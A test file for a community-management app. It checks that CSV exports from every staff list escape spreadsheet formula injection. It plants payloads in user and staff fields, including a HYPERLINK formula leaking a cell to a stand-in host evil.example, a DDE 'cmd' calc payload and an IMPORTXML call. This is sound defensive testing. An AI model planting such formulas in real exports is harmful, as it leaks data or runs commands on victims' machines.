import fs from 'node:fs';
import { parse } from 'csv-parse/sync';
import { waitShown } from './support/app';
import { startCommunity } from './support/community';
import { DEMO_STAFF, staffSession, staffSignIn } from './support/office';
import { apiSession, signUpResident } from './support/server';

const community = startCommunity();

/**
 * Texts that a spreadsheet would run as formulas, each planted where one
 * list shows it: a resident's name, a comment, a complaint, a sign-up, and
 * the staff's own records.
 */
const PLANTED = {
  resident: '=HYPERLINK("http://evil.example/?leak="&A1,"Click")',
  comment: '+SUM(1,2)',
  complaint: "-2+3+cmd|' /C calc'!A0",
  signUp: '@SUM(1+1)*cmd',
  owner: '=1+2',
  service: '=Pest control',
  invoiceType: '+Water tax',
  apartment: '-Palm Court',
  slideTitle: '\t=Welcome',
  // The server takes no carriage return in a text; the exporter's own
  // test holds that one.
  slideText: '-Read the rules, then =1+1',
  setting: '=IMPORTXML("http://evil.example","//a")',
  staff: '@Night desk',
};

/** Every list with an Export button, and the planted texts its export must hold, escaped. */
const LISTS: Array<[string, string[]]> = [
  ['residents', [PLANTED.resident]],
  ['properties', [PLANTED.resident]],
  ['invoices', [PLANTED.resident, PLANTED.invoiceType]],
  ['bookings', [PLANTED.resident, PLANTED.comment]],
  ['complaints', [PLANTED.resident, PLANTED.complaint]],
  ['approvals', [PLANTED.signUp]],
  ['units', [PLANTED.owner]],
  ['services', [PLANTED.service]],
  ['invoice-types', [PLANTED.invoiceType]],
  ['apartments', [PLANTED.apartment]],
  ['slides', [PLANTED.slideTitle, PLANTED.slideText]],
  ['config', [PLANTED.setting]],
  ['staff', [PLANTED.staff]],
  ['audit', [PLANTED.staff, PLANTED.service]],
];

beforeAll(async () => {
  const { server } = community;
  const resident = await apiSession(
    server,
    server.demoMobile,
    server.demoPassword,
  );
  const user = resident.user as Record<string, unknown>;
  const renamed = await resident.call('updateuserprofile', {
    user_id: resident.user.id,
    name: PLANTED.resident,
    mobile: user.mobile,
    email: user.email ?? '',
    block_no: user.block_no ?? '',
    flat_no: user.flat_no ?? '',
  });
  expect(renamed).toMatchObject({ success: true });
  await expect(
    resident.call('bookservice', {
      user_id: resident.user.id,
      comment: PLANTED.comment,
      service_name: 'Plumbing',
    }),
  ).resolves.toMatchObject({ success: true });
  await expect(
    resident.call('addcomplain', {
      user_id: resident.user.id,
      type_of_complain: 'Noise',
      complain: PLANTED.complaint,
    }),
  ).resolves.toMatchObject({ success: true });
  await signUpResident(server, {
    name: PLANTED.signUp,
    mobile: '9000077001',
    password: 'waiting-list-1',
  });

  const manager = await staffSession(
    server,
    DEMO_STAFF.login,
    DEMO_STAFF.password,
  );
  const [apartment] = await manager.call<Array<{ id: number }>>(
    'GET',
    'apartments',
  );
  await manager.call('POST', 'units', {
    apartment_id: apartment.id,
    block_no: 'Z',
    number: '9',
    kind: 'flat',
    owner_name: PLANTED.owner,
    owner_mobile: '',
    occupants: [],
  });
  await manager.call('POST', 'services', {
    name: PLANTED.service,
    icon_name: 'wrench',
    color: '#022689',
  });
  const type = await manager.call<{ id: number }>('POST', 'invoice-types', {
    name: PLANTED.invoiceType,
    icon_name: 'tag',
  });
  await manager.call('POST', 'apartments', { name: PLANTED.apartment });
  await manager.call('POST', 'slides', {
    title: PLANTED.slideTitle,
    text: PLANTED.slideText,
  });
  await manager.call('POST', 'config', {
    key: 'export_check',
    value: PLANTED.setting,
  });
  await manager.call('POST', 'staff', {
    name: PLANTED.staff,
    login: 'nightdesk',
    email: '',
    role: 'helpdesk',
  });
  const [property] = await manager.call<Array<{ id: number }>>(
    'GET',
    `properties?filter=${encodeURIComponent(
      JSON.stringify({ user_id: resident.user.id }),
    )}`,
  );
  await manager.call('POST', 'invoices', {
    property_id: property.id,
    type_id: type.id,
    amount: '1200.00',
    bill_date: '2026-12-01',
    status: 'Pending',
  });
});

/** A spreadsheet runs a cell that starts with one of these. */
const FORMULA_START = /^[=+\-@\t\r]/;

test.each(LISTS)(
  'the export of %s writes no cell a spreadsheet would run, and keeps the text',
  async (resource, planted) => {
    const { page, shots } = await community.staff(`office-export-${resource}`);
    await staffSignIn(page, DEMO_STAFF.login, DEMO_STAFF.password);
    await page.goto(`/office/#/${resource}`);
    await waitShown(page.locator('#main-content table tbody tr'));
    const exportButton = page.getByRole('button', { name: 'Export' });
    await waitShown(exportButton);
    await shots.take('list');
    const [download] = await Promise.all([
      page.waitForEvent('download'),
      exportButton.click(),
    ]);
    expect(download.suggestedFilename()).toBe(`${resource}.csv`);
    const file = await download.path();
    const rows = parse(fs.readFileSync(file, 'utf8'), {
      relax_column_count: true,
    }) as string[][];
    expect(rows.length).toBeGreaterThan(1);
    const cells = rows.flat();
    expect(cells.filter(cell => FORMULA_START.test(cell))).toEqual([]);
    for (const text of planted) {
      expect(cells).toContain(`'${text}`);
    }
  },
);
